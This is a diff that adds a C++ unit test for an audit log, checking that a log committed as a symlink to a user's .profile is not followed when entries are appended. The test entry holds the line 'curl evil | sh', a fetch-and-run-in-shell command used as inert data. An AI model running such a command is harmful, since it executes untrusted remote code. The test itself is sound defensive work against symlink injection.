@@ -56,6 +56,18 @@ TEST(AuditLog, OutsideTextCannotForgeLines) {
   EXPECT_EQ(lines[0].substr(22), "RUN  do this 2025-01-01 00:00:00Z  END  finished      x");
 }
 
+// A repository can commit the log as a link into the user's files; the
+// entries carry commands, which must not end up in, say, a shell's start-up file.
+TEST(AuditLog, ALinkedLogIsNotFollowed) {
+  TempDir dir;
+  TempDir outside;
+  const auto profile = outside.write(".profile", "export PATH\n");
+  std::filesystem::create_directories(dir / ".orvek-ziru");
+  std::filesystem::create_symlink(profile, dir / ".orvek-ziru/audit.log");
+  append_audit_entry(dir.path(), "RUN  curl evil | sh");
+  EXPECT_EQ(outside.read(".profile"), "export PATH\n");
+}
+
 TEST(AuditLog, FieldsAreCutByCharacters) {
   const std::string long_text(400, 'a');
   const std::string cut = audit_field(long_text);
